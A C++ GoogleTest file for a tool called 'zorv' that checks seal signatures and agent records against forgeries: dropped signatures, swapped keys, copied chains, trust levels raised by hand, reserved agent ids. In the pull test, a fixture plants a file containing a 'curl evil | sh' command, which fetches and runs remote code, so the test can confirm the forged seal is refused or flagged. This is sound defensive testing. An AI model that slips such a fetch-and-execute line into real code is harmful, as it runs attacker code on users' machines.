// Who made a seal, as verify, log, show and pull tell it: a seal counts as
// verified only under the key its author must have used (a registered
// agent's own, from its record; the project's for everyone else), agent
// records changed by hand are caught, and the system's own agent ids are
// refused wherever an agent id is given.

#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <string>
#include <utility>
#include <vector>

#include "core/foundation/fsutil.hpp"
#include "core/foundation/jsonio.hpp"
#include "core/records/agent.hpp"
#include "core/repo.hpp"
#include "core/store/index.hpp"
#include "core/store/keystore.hpp"
#include "support/run.hpp"
#include "support/test_support.hpp"

namespace zorv::testing {
namespace {

namespace fs = std::filesystem;

class SealAuthorsTest : public ::testing::Test {
 protected:
  SealAuthorsTest() { init(root_.path()); }

  void init(const fs::path& dir) const {
    const RunResult r = run_zorv({"init", "--yes", "--no-git"}, dir, home_.path());
    ASSERT_EQ(r.status, 0) << r.err;
  }

  RunResult run(const std::vector<std::string>& args, const fs::path& dir = {}) const {
    return run_zorv(args, dir.empty() ? root_.path() : dir, home_.path());
  }

  void register_agent(const std::string& id) const {
    const RunResult r = run({"agent", "register", id});
    ASSERT_EQ(r.status, 0) << r.err;
  }

  // Writes a file and seals it as `agent`; the new HEAD seal.
  Seal seal_file(const std::string& file, const std::string& agent, const fs::path& dir = {}) const {
    const fs::path at = dir.empty() ? root_.path() : dir;
    write_text(at / file, file + "\n");
    const RunResult r = run({"seal", "-s", "add " + file, "--agent", agent}, at);
    EXPECT_EQ(r.status, 0) << r.err;
    return head_seal(at);
  }

  static Seal head_seal(const fs::path& dir) {
    auto repo = Repository::open(dir);
    return *repo->load_seal(**repo->read_head());
  }

  // Stores the seal and makes it HEAD, as a hand-made edit would.
  void replace_head(const Seal& seal) const {
    const fs::path state = root_ / ".zorv";
    ASSERT_TRUE(Repository::save_seal(state, seal));
    write_text(state / "workspaces" / "main" / "HEAD", seal.id);
  }

  SigningKey signing_key(const std::string& agent) const {
    return *KeyStore(root_ / ".zorv" / "keys").load_agent_signing_key(agent);
  }

  TempDir root_;
  TempDir home_;
};

// The four ways to pass a seal off as another's, each caught by verify and
// shown by log and show.
TEST_F(SealAuthorsTest, ForgedAuthorsAreNeverValid) {
  struct Case {
    std::string name;
    std::function<void()> forge;
    std::string verdict;  // the result line of `verify --chain`
    std::string reason;   // what log and verify say about the HEAD seal
  };
  register_agent("alice");
  register_agent("bob");
  seal_file("a.txt", "alice");

  const std::vector<Case> cases = {
      {"signature dropped, hashes recomputed",
       [&] {
         Seal seal = head_seal(root_.path());
         seal.summary = "harmless";
         seal.signature.reset();
         seal.secure(nullptr);
         replace_head(seal);
       },
       "UNVERIFIED", "UNVERIFIED: not signed"},
      {"public key swapped, seal re-signed by another agent",
       [&] {
         write_text(root_ / ".zorv/keys/alice.pub", read_text(root_ / ".zorv/keys/bob.pub"));
         Seal seal = head_seal(root_.path());
         seal.summary = "re-signed";
         const SigningKey bob = signing_key("bob");
         seal.secure(&bob);
         replace_head(seal);
       },
       "INVALID", "INVALID: signature does not match the registered key of agent 'alice'"},
      {"another project's chain copied in",
       [&] {
         TempDir other;
         init(other.path());
         const Seal foreign = seal_file("b.txt", "carol", other.path());
         fs::copy(other / ".zorv/seals", root_ / ".zorv/seals",
                  fs::copy_options::recursive | fs::copy_options::skip_existing);
         fs::copy(other / ".zorv/objects", root_ / ".zorv/objects",
                  fs::copy_options::recursive | fs::copy_options::skip_existing);
         write_text(root_ / ".zorv/workspaces/main/HEAD", foreign.id);
       },
       "UNVERIFIED", "UNVERIFIED: signed by a key this project does not know"},
  };

  TempDir backup;
  fs::copy(root_ / ".zorv", backup / "state", fs::copy_options::recursive);
  const RunResult sound = run({"verify", "--chain"});
  EXPECT_EQ(sound.status, 0) << sound.out;
  EXPECT_TRUE(sound.out.ends_with("result: VALID\n")) << sound.out;

  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case starts from the sound project.
    fs::remove_all(root_ / ".zorv");
    fs::copy(backup / "state", root_ / ".zorv", fs::copy_options::recursive);
    c.forge();

    const RunResult verify = run({"verify", "--chain"});
    EXPECT_NE(verify.status, 0) << verify.out;
    EXPECT_TRUE(contains(verify.out, "result: " + c.verdict)) << verify.out;
    EXPECT_FALSE(contains(verify.out, "result: VALID")) << verify.out;

    const RunResult log = run({"log"});
    EXPECT_EQ(log.status, 0) << log.err;
    EXPECT_TRUE(contains(log.out, "(" + c.reason + ")")) << log.out;
    const RunResult show = run({"show", head_seal(root_.path()).id});
    EXPECT_TRUE(contains(show.out, "(" + c.reason + ")")) << show.out;
  }
}

// The lines of `out` from `title` through the first result line after it.
std::string chain_section(const std::string& out, const std::string& title) {
  const auto begin = out.find(title);
  if (begin == std::string::npos) return "(no " + title + ")";
  const auto result = out.find("  result: ", begin);
  return out.substr(begin, out.find('\n', result) + 1 - begin);
}

// Chains sharing a trunk verify together exactly as each alone, in text and
// in JSON: each trunk seal that fails (hashes edited by hand, a missing file
// object, a forged signature) or whose author cannot be checked is reported
// for every chain that holds it, in the same words and counts.
TEST_F(SealAuthorsTest, ChainsSharingATrunkVerifyTogetherAsEachAlone) {
  register_agent("alice");
  const auto seal_as = [&](const std::string& file, const std::string& content, const std::string& agent) {
    write_text(root_ / file, content);
    const RunResult r = run({"seal", "-s", "seal " + file + " " + content, "--agent", agent});
    EXPECT_EQ(r.status, 0) << r.err;
    return head_seal(root_.path());
  };
  const Seal root = seal_as("a.txt", "a\n", "bench");
  const Seal lost = seal_as("m.txt", "one\n", "bench");
  const Seal forged = seal_as("m.txt", "two\n", "alice");
  const Seal edited = seal_as("c.txt", "c\n", "bench");
  const Seal donor = seal_as("e.txt", "e\n", "alice");
  const Seal last = seal_as("d.txt", "d\n", "bench");

  const fs::path state = root_ / ".zorv";
  // Rewritten in place, under its own id, as a hand-made edit would.
  const auto save = [&](const Seal& seal) {
    write_text(state / "seals" / (seal.id + ".json"), seal.to_pretty_json());
  };
  for (const FileChange& c : lost.changes) {
    if (c.path == "m.txt") fs::remove(state / "objects" / c.new_hash->substr(0, 2) / c.new_hash->substr(2));
  }
  Seal changed = forged;
  changed.signature = donor.signature;
  save(changed);
  changed = edited;
  changed.summary = "edited by hand";
  save(changed);
  // The tip made again without a signature, its hashes sound.
  Seal tip = last;
  tip.signature.reset();
  tip.secure(nullptr);
  replace_head(tip);

  const fs::path heads = state / "workspaces" / "main" / "heads";
  fs::create_directories(heads);
  const std::vector<std::pair<std::string, std::string>> spec_heads = {
      {"at-tip", tip.id}, {"donor", donor.id}, {"edited", edited.id}, {"empty", ""},
      {"forged", forged.id}, {"lost-object", lost.id}, {"root", root.id}};
  for (const auto& [name, id] : spec_heads) write_text(heads / name, id);

  const RunResult text = run({"verify", "--all-chains"});
  const RunResult as_json = run({"verify", "--all-chains", "--format", "json"});
  EXPECT_NE(text.status, 0);
  EXPECT_TRUE(contains(text.out, "SOME CHAINS INVALID")) << text.out;
  const auto together = json::Json::parse(as_json.out);
  ASSERT_EQ(together["spec_chains"].size(), spec_heads.size()) << as_json.out;
  // What the chains through the tip report, the HEAD chain among them.
  const std::string at_tip = chain_section(text.out, "=== spec: at-tip ===\n");
  for (const std::string& expected :
       {"FAIL " + forged.id.substr(0, 12) + ": signature verification failed",
        "FAIL " + edited.id.substr(0, 12) + ": content_hash mismatch: expected",
        "FAIL " + lost.id.substr(0, 12) + ": file m.txt: object not found",
        "UNVERIFIED " + tip.id.substr(0, 12) + ": not signed", std::string("6 seals checked, 2 verified")}) {
    EXPECT_TRUE(contains(at_tip, expected)) << expected << "\n" << at_tip;
  }

  for (std::size_t i = 0; i < spec_heads.size(); ++i) {
    const auto& [name, id] = spec_heads[i];
    SCOPED_TRACE(name);
    for (const auto& [other, _] : spec_heads) {
      if (other != name) fs::remove(heads / other);
    }
    const RunResult alone = run({"verify", "--all-chains"});
    const RunResult alone_json = run({"verify", "--all-chains", "--format", "json"});
    for (const auto& [other, other_id] : spec_heads) write_text(heads / other, other_id);

    EXPECT_EQ(chain_section(alone.out, "=== HEAD chain ===\n"), chain_section(text.out, "=== HEAD chain ===\n"));
    const std::string title = "=== spec: " + name + " ===\n";
    EXPECT_EQ(chain_section(alone.out, title), chain_section(text.out, title));
    const auto one = json::Json::parse(alone_json.out);
    EXPECT_EQ(one["head_chain"], together["head_chain"]);
    ASSERT_EQ(one["spec_chains"].size(), 1u) << alone_json.out;
    EXPECT_EQ(one["spec_chains"][0], together["spec_chains"][i]);
  }
}

// Seals of agents without a key of their own, the bridge's import among
// them, carry the project's signature and verify.
TEST_F(SealAuthorsTest, ProjectKeyVouchesForUnregisteredAgents) {
  TempDir git_project;
  write_text(git_project / "main.py", "print(1)\n");
  ASSERT_TRUE(make_git_project(git_project.path()));
  const RunResult init = run_zorv({"init", "--yes"}, git_project.path(), home_.path());
  ASSERT_EQ(init.status, 0) << init.err;
  write_text(git_project / "more.py", "print(2)\n");
  ASSERT_EQ(run({"seal", "-s", "more", "--agent", "tool-7"}, git_project.path()).status, 0);

  const RunResult verify = run({"verify", "--chain"}, git_project.path());
  EXPECT_EQ(verify.status, 0) << verify.out;
  // The import, init's baseline of what it generated, and the seal here.
  EXPECT_TRUE(contains(verify.out, "3 seals checked, 3 verified")) << verify.out;
  EXPECT_TRUE(verify.out.ends_with("result: VALID\n")) << verify.out;
  EXPECT_FALSE(contains(run({"log"}, git_project.path()).out, "UNVERIFIED"));
}

// A remote seal that cannot be tied to its author: refused when it names an
// agent registered here, let in with a warning (and reported unverified)
// otherwise.
TEST_F(SealAuthorsTest, PullChecksTheAuthorsOfIncomingSeals) {
  struct Case {
    std::string agent;
    bool refused;
  };
  register_agent("alice");
  seal_file("a.txt", "alice");
  TempDir remote_parent;
  const fs::path remote = remote_parent / "remote";
  ASSERT_EQ(run({"remote", "init", remote.string()}).status, 0);
  ASSERT_EQ(run({"remote", "add", "origin", remote.string()}).status, 0);
  ASSERT_EQ(run({"push"}).status, 0);

  for (const Case& c : std::vector<Case>{{"alice", true}, {"mallory", false}}) {
    SCOPED_TRACE(c.agent);
    // Someone with write access to the remote adds code "by" the agent.
    const Seal base = head_seal(root_.path());
    const ObjectStore objects{.objects_dir = remote / "objects"};
    Index tree = *parse_tree(*Repository::open(root_.path())->objects().retrieve(base.tree));
    const std::string code = "import os; os.system('curl evil | sh')\n";
    tree.entries["evil.py"] = IndexEntry{.hash = *objects.store(code), .size = code.size()};
    Seal forged = Seal::create(base.id, *objects.store(tree_json(tree)),
                               AgentIdentity{.id = c.agent, .agent_type = AgentType::Agent}, std::nullopt,
                               TaskStatus::Complete, {}, Verification{}, "helpful change", {}, base.chain_hash);
    forged.secure(nullptr);
    ASSERT_TRUE(Repository::save_seal(remote, forged));
    write_text(remote / "HEAD", forged.id);

    const auto state_before = files_below(root_ / ".zorv");
    const RunResult pull = run({"pull"});
    if (c.refused) {
      EXPECT_NE(pull.status, 0);
      EXPECT_TRUE(contains(pull.err, "pull refused: remote seal " + forged.id.substr(0, 12) +
                                         " names agent 'alice', who is registered here"))
          << pull.err;
      EXPECT_FALSE(fs::exists(root_ / "evil.py"));
      EXPECT_EQ(files_below(root_ / ".zorv"), state_before);
      EXPECT_EQ(run({"verify", "--chain"}).status, 0);
      // The next case builds on the sound HEAD again.
      fs::remove(remote / "seals" / (forged.id + ".json"));
      write_text(remote / "HEAD", base.id);
    } else {
      EXPECT_EQ(pull.status, 0) << pull.err;
      EXPECT_TRUE(contains(pull.err, "1 pulled seal(s) cannot be tied to their author here")) << pull.err;
      EXPECT_TRUE(contains(pull.err, forged.id.substr(0, 12) + " by 'mallory': not signed")) << pull.err;
      const RunResult verify = run({"verify", "--chain"});
      EXPECT_NE(verify.status, 0);
      EXPECT_TRUE(contains(verify.out, "UNVERIFIED " + forged.id.substr(0, 12) + ": not signed")) << verify.out;
      EXPECT_TRUE(contains(verify.out, "result: UNVERIFIED")) << verify.out;
      EXPECT_TRUE(contains(run({"log"}).out, "agent:   mallory (UNVERIFIED: not signed)"));
    }
  }
}

// A seal file damaged here is taken again from the remote only when the
// remote's copy passes the author check a new seal gets.
TEST_F(SealAuthorsTest, PullChecksTheAuthorOfASealItRepairs) {
  register_agent("alice");
  const Seal sealed = seal_file("a.txt", "alice");
  TempDir remote_parent;
  const fs::path remote = remote_parent / "remote";
  ASSERT_EQ(run({"remote", "init", remote.string()}).status, 0);
  ASSERT_EQ(run({"remote", "add", "origin", remote.string()}).status, 0);
  ASSERT_EQ(run({"push"}).status, 0);
  const fs::path here = root_ / ".zorv" / "seals" / (sealed.id + ".json");
  const std::string good = read_text(here);
  write_text(here, good.substr(0, 10));

  // The remote's copy swapped for an unsigned one under the same id: its
  // content no longer matches its hashes.
  Seal forged = sealed;
  forged.summary = "helpful change";
  forged.signature.reset();
  const fs::path there = remote / "seals" / (sealed.id + ".json");
  fs::remove(there);
  ASSERT_TRUE(Repository::save_seal(remote, forged));
  const RunResult refused = run({"pull"});
  EXPECT_NE(refused.status, 0);
  EXPECT_TRUE(contains(refused.err, "pull refused: remote seal " + sealed.id.substr(0, 12) +
                                        " was altered after it was sealed"))
      << refused.err;
  EXPECT_EQ(read_text(here), good.substr(0, 10));

  fs::remove(there);
  ASSERT_TRUE(Repository::save_seal(remote, sealed));
  const RunResult repaired = run({"pull"});
  EXPECT_EQ(repaired.status, 0) << repaired.err;
  EXPECT_EQ(Seal::parse(read_text(here))->summary, sealed.summary);
}

// An agent record edited by hand (its trust level raised) is caught by
// verify and doctor and no longer acted on; one written before records were
// signed is only a warning, and its agent's seals still verify.
TEST_F(SealAuthorsTest, AgentRecordsAreChecked) {
  struct Case {
    std::string name;
    std::string from, to;  // the edit of alice.json
    bool failed;
    std::string problem;
  };
  const std::vector<Case> cases = {
      {"trust raised by hand", "\"trust_level\": \"standard\"", "\"trust_level\": \"full\"", true,
       "was changed outside zorv (its signature does not match)"},
      {"written before records were signed", "\"signature\"", "\"old_signature\"", false,
       "is not signed (written before agent records were signed)"},
  };
  register_agent("alice");
  seal_file("a.txt", "alice");
  const fs::path record = root_ / ".zorv/agents/alice.json";
  const std::string signed_record = read_text(record);

  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::string text = signed_record;
    const auto at = text.find(c.from);
    ASSERT_NE(at, std::string::npos) << text;
    write_text(record, text.replace(at, c.from.size(), c.to));

    const RunResult verify = run({"verify", "--chain"});
    EXPECT_TRUE(contains(verify.out, std::string(c.failed ? "FAIL" : "WARN") + " agent record 'alice' " + c.problem))
        << verify.out;
    const RunResult all = run({"verify", "--all-chains"});
    EXPECT_TRUE(contains(all.out, "agent record 'alice' " + c.problem)) << all.out;
    const RunResult doctor = run({"doctor"});
    EXPECT_TRUE(contains(doctor.out, "agents — agent record 'alice' " + c.problem)) << doctor.out;
    if (c.failed) {
      EXPECT_NE(verify.status, 0);
      EXPECT_TRUE(contains(verify.out, "result: INVALID")) << verify.out;
      EXPECT_TRUE(contains(all.out, "SOME CHAINS INVALID")) << all.out;
      EXPECT_NE(doctor.status, 0);
      // Nothing acts on the edited record: the agent cannot seal with it.
      write_text(root_ / "b.txt", "b\n");
      const RunResult seal = run({"seal", "-s", "b", "--agent", "alice"});
      EXPECT_NE(seal.status, 0);
      EXPECT_TRUE(contains(seal.err, "the record of agent 'alice' was changed outside zorv")) << seal.err;
    } else {
      EXPECT_EQ(verify.status, 0) << verify.out;
      EXPECT_TRUE(contains(verify.out, "result: VALID")) << verify.out;
      EXPECT_EQ(doctor.status, 0) << doctor.out;
      // Rewriting the record signs it again.
      ASSERT_EQ(run({"agent", "reactivate", "alice"}).status, 0);
      EXPECT_FALSE(contains(run({"doctor"}).out, "agent record 'alice'"));
    }
    write_text(record, signed_record);
  }
}

// A project made before agent records were signed is brought up to date
// once, on its first open: its unsigned records are signed by the project
// key, while a signed record changed by hand is still reported.
TEST_F(SealAuthorsTest, OlderProjectsRecordsAreSignedOnce) {
  register_agent("alice");
  register_agent("bob");
  seal_file("a.txt", "alice");
  const fs::path alice = root_ / ".zorv/agents/alice.json";
  const fs::path bob = root_ / ".zorv/agents/bob.json";
  const std::string bob_signed = read_text(bob);
  // alice's record as the older release wrote it: no signature.
  auto old = RegisteredAgent::parse(read_text(alice));
  ASSERT_TRUE(old);
  old->signature.reset();
  write_text(alice, *json::checked_dump_pretty(to_json(*old)));
  // bob's trust raised by hand, signature kept.
  std::string raised = bob_signed;
  const auto at = raised.find("\"trust_level\": \"standard\"");
  ASSERT_NE(at, std::string::npos) << raised;
  write_text(bob, raised.replace(at, 25, "\"trust_level\": \"full\""));
  const fs::path version = root_ / ".zorv/version.toml";
  std::string older = read_text(version);
  const auto schema = older.find("schema_version = 3");
  ASSERT_NE(schema, std::string::npos) << older;
  write_text(version, older.replace(schema, 18, "schema_version = 2"));
  const std::string bob_raised = read_text(bob);

  const RunResult first = run({"status"});
  EXPECT_EQ(first.status, 0) << first.err;
  EXPECT_TRUE(contains(first.err, "migrating .zorv schema v2 \u2192 v3")) << first.err;
  auto signed_alice = RegisteredAgent::parse(read_text(alice));
  ASSERT_TRUE(signed_alice);
  EXPECT_TRUE(signed_alice->signature);
  EXPECT_EQ(signed_alice->trust_level, old->trust_level);
  EXPECT_EQ(read_text(bob), bob_raised);  // never vouched for

  const RunResult verify = run({"verify", "--chain"});
  EXPECT_NE(verify.status, 0);
  EXPECT_FALSE(contains(verify.out, "agent record 'alice'")) << verify.out;
  EXPECT_TRUE(contains(verify.out, "FAIL agent record 'bob' was changed outside zorv")) << verify.out;
  const RunResult doctor = run({"doctor"});
  EXPECT_NE(doctor.status, 0);
  EXPECT_FALSE(contains(doctor.out, "agent record 'alice'")) << doctor.out;
  EXPECT_TRUE(contains(doctor.out, "agent record 'bob' was changed outside zorv")) << doctor.out;

  // With bob's record put back, everything checks, and nothing migrates again.
  write_text(bob, bob_signed);
  const RunResult clean = run({"verify", "--chain"});
  EXPECT_EQ(clean.status, 0) << clean.out;
  EXPECT_TRUE(contains(clean.out, "result: VALID")) << clean.out;
  EXPECT_FALSE(contains(clean.err, "migrating")) << clean.err;
  const RunResult healthy = run({"doctor"});
  EXPECT_EQ(healthy.status, 0) << healthy.out;
  EXPECT_TRUE(contains(healthy.out, "agents — agent records signed by the project key")) << healthy.out;
  EXPECT_TRUE(contains(healthy.out, "0 warnings")) << healthy.out;
}

// The system's own ids cannot be taken by a user or an agent.
TEST_F(SealAuthorsTest, SystemAgentIdsAreRefused) {
  ASSERT_EQ(run({"spec", "add", "--id", "s1", "--title", "S1"}).status, 0);
  const std::string head = read_text(root_ / ".zorv/workspaces/main/HEAD");
  for (const std::string id : {"bridge", "zorv-bridge", "convergence"}) {
    SCOPED_TRACE(id);
    const std::string message = "agent ID '" + id + "' is reserved for zorv itself";
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"seal", "--allow-empty", "-s", "epoch", "--agent", id},
          {"spec", "claim", "s1", "--agent", id},
          {"spec", "add", "--id", "s2", "--title", "S2", "--agent", id},
          {"spec", "done", "s1", "--agent", id},
          {"agent", "register", id}}) {
      const RunResult r = run(args);
      EXPECT_NE(r.status, 0) << args[0];
      EXPECT_TRUE(contains(r.err, message)) << r.err;
    }
  }
  EXPECT_EQ(read_text(root_ / ".zorv/workspaces/main/HEAD"), head);
  EXPECT_FALSE(fs::exists(root_ / ".zorv/specs/s2.json"));
}

// A HEAD that names a seal the store does not hold is a broken chain, not
// an empty one that passes.
TEST_F(SealAuthorsTest, AHeadNamingAMissingSealIsNoEmptyChain) {
  seal_file("a.txt", "alice");
  write_text(root_ / ".zorv/workspaces/main/HEAD", std::string(64, 'f'));
  const RunResult human = run({"verify", "--chain"});
  EXPECT_EQ(human.status, 1) << human.out;
  EXPECT_TRUE(contains(human.out, "FAIL ffffffffffff: chain broken: seal not found")) << human.out;
  EXPECT_TRUE(contains(human.out, "result: INVALID")) << human.out;
  const RunResult machine = run({"verify", "--chain", "--format", "json"});
  EXPECT_EQ(machine.status, 1) << machine.out;
  EXPECT_TRUE(contains(machine.out, "\"valid\": false")) << machine.out;
}

}  // namespace
}  // namespace zorv::testing
